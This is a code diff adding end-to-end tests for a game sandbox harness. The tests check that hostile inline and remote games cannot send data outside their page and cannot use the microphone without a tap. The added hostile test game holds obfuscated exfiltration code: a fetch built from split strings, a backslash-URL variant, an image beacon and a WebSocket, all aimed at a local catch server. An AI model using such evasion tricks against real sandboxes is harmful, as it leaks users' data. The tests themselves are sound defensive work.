@@ -1,4 +1,6 @@
 import assert from 'node:assert/strict';
+import { createServer, type IncomingMessage } from 'node:http';
+import type { AddressInfo, Socket } from 'node:net';
 import { after, before, describe, test } from 'node:test';
 
 import type { Browser, BrowserContext, CDPSession, Frame, Page } from 'playwright-core';
@@ -6,6 +8,7 @@ import type { Browser, BrowserContext, CDPSession, Frame, Page } from 'playwrigh
 import type { HarnessProps, SandboxHarnessApi } from '../../gamehost/dev/SandboxHarnessScreen';
 import { injectRemoteBridge } from '../../local-backend/modules/games/remoteBridge';
 import { SANDBOX_HARNESS_PATH } from '../../platform/developmentPages';
+import { FAKE_MICROPHONE_ARGS, hasSettledAt, LISTENING_GAME, LISTENING_WAYS, readListeningState } from '../fixtures/listeningGame';
 import { e2eEnvironment, launchBrowser } from '../support/browser';
 import { callTestHook } from '../support/testHooks';
 
@@ -250,6 +253,145 @@ describe('a hostile inline game', () => {
       assert.equal(await page.evaluate(() => localStorage.getItem('kelvara-e2e-secret')), 'session-token');
     } finally {
       await context.close();
+    }
+  });
+});
+
+/**
+ * A server of another origin that notes every request and every WebSocket upgrade that reaches it.
+ * What a game sends outside its page would arrive here.
+ */
+async function startOutsideServer(): Promise<{ host: string; reached: string[]; close(): Promise<void> }> {
+  const reached: string[] = [];
+  const server = createServer((request, response) => {
+    reached.push(`${request.method} ${request.url}`);
+    response.writeHead(200, { 'content-type': 'image/gif', 'access-control-allow-origin': '*' }).end();
+  });
+  server.on('upgrade', (request: IncomingMessage, socket: Socket) => {
+    reached.push(`upgrade ${request.url}`);
+    socket.destroy();
+  });
+  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
+  return {
+    host: `127.0.0.1:${(server.address() as AddressInfo).port}`,
+    reached,
+    close: () => new Promise((resolve) => server.close(() => resolve())),
+  };
+}
+
+/**
+ * A game that sends to an outside address put together at run time, past every text check: a
+ * fetch (also with the backslashes a URL parser reads as slashes), an image beacon and a WebSocket.
+ */
+const leakingGame = (host: string) => `<!doctype html><html><head><title>leak</title></head><body><p>外发</p><script>
+var results = {};
+window.__leaks = results;
+var out = 'ht' + 'tp:' + '/'.repeat(2) + '${host}';
+var send = window['fe' + 'tch'];
+function note(name, promise) { promise.then(function () { results[name] = 'reached'; }, function (e) { results[name] = 'refused:' + e.name; }); }
+note('fetch', send(out + '/fetch?secret=1', { mode: 'no-cors' }));
+note('backslashes', send('http:' + '\\\\\\\\' + '${host}' + '/backslashes', { mode: 'no-cors' }));
+var beacon = new Image();
+beacon.onload = function () { results.image = 'reached'; };
+beacon.onerror = function () { results.image = 'refused'; };
+beacon.src = out + '/beacon.gif';
+try {
+  var socket = new window['Web' + 'Socket']('w' + 's:' + '/'.repeat(2) + '${host}' + '/socket');
+  socket.onopen = function () { results.socket = 'reached'; };
+  socket.onerror = function () { results.socket = results.socket || 'refused'; };
+} catch (e) { results.socket = 'threw:' + e.name; }
+</script></body></html>`;
+
+/**
+ * Runs `body` while the local backend serves a hostile page, with the bridge and every header of
+ * game-html, in place of the entry page of the last seeded game (which no later test plays).
+ */
+async function withHostileSeedPage(html: string, body: (game: SeedGame) => Promise<void>): Promise<void> {
+  const games = await seedGames();
+  const game = games[games.length - 1];
+  const replace = async (page: string) => {
+    const response = await callTestHook(env.backendUrl, 'games/entry-page', { body: { gameId: game.id, html: page } });
+    assert.equal(response.status, 200);
+    return ((await response.json()) as { previous: string }).previous;
+  };
+  const previous = await replace(html);
+  try {
+    await body(game);
+  } finally {
+    await replace(previous);
+  }
+}
+
+/**
+ * Every address that answered a request of the game frame, the frame's own page among them. A
+ * request the browser refused never gets that far (Chromium still reports it as begun).
+ */
+function frameRequests(page: Page): string[] {
+  const answered: string[] = [];
+  page.on('requestfinished', (request) => {
+    if (request.frame() !== page.mainFrame()) answered.push(request.url());
+  });
+  return answered;
+}
+
+describe('a game reaching outside its page', () => {
+  for (const kind of ['inline', 'remote'] as const) {
+    test(`from ${kind === 'inline' ? 'an inline' : 'a remote'} page: the browser refuses a string-built fetch, an image beacon and a WebSocket`, async () => {
+      const outside = await startOutsideServer();
+      const context = await newContext();
+      const play = async (props: HarnessProps) => {
+        const page = await context.newPage();
+        const answered = frameRequests(page);
+        await page.goto(harnessUrl(props));
+        await waitForReady(page);
+        assert.equal(await frameKind(page), kind);
+        const frame = await gameFrame(page);
+        const readLeaks = () => frame.evaluate(() => (window as unknown as { __leaks: Record<string, string> }).__leaks);
+        await waitUntil(async () => Object.keys(await readLeaks()).length === 4, 'every attempt to settle');
+        const leaks = await readLeaks();
+        assert.deepEqual(outside.reached, [], 'nothing reached the outside server');
+        for (const [name, outcome] of Object.entries(leaks)) assert.match(outcome, /^(refused|threw)/, `${name}: ${outcome}`);
+        const own = kind === 'inline' ? [] : [new URL(env.backendUrl).origin];
+        const elsewhere = answered.filter((url) => !/^(data|blob):/.test(url) && !own.includes(new URL(url).origin));
+        assert.deepEqual(elsewhere, [], 'no request to another address than the page’s own');
+      };
+      try {
+        const html = leakingGame(outside.host);
+        if (kind === 'inline') await play({ title: '外发测试', sourceUrl: null, html });
+        else await withHostileSeedPage(html, (game) => play({ title: '外发测试', sourceUrl: game.html_url }));
+      } finally {
+        await context.close();
+        await outside.close();
+      }
+    });
+  }
+});
+
+describe('the microphone of a remote page', () => {
+  test('is refused without a tap whichever way it is asked, granted on a tap, and stopped when the game leaves', async () => {
+    const listening = await launchBrowser(env, FAKE_MICROPHONE_ARGS);
+    try {
+      const context = await listening.newContext({ viewport: { width: 390, height: 844 }, deviceScaleFactor: 2, hasTouch: true });
+      await withHostileSeedPage(LISTENING_GAME, async (game) => {
+        const page = await context.newPage();
+        await page.goto(harnessUrl({ title: '麦克风', sourceUrl: game.html_url }));
+        await waitForReady(page);
+        assert.equal(await frameKind(page), 'remote');
+        const frame = await gameFrame(page);
+        const state = () => frame.evaluate(readListeningState);
+        await frame.waitForFunction(hasSettledAt, 'load');
+        for (const way of LISTENING_WAYS) assert.equal((await state()).results[`load:${way}`], 'refused:NotAllowedError', `at load, ${way}`);
+
+        await frame.locator('#tap').click();
+        await frame.waitForFunction(hasSettledAt, 'tap');
+        for (const way of LISTENING_WAYS) assert.equal((await state()).results[`tap:${way}`], 'granted', `on a tap, ${way}`);
+        assert.deepEqual((await state()).tracks, LISTENING_WAYS.map(() => 'live'));
+
+        await page.evaluate(() => window.kelvaraSandboxHarness!.setProps({ active: false }));
+        await waitUntil(async () => (await state()).tracks.every((tracks) => tracks === 'ended'), 'every stream to stop');
+      });
+    } finally {
+      await listening.close();
     }
   });
 });
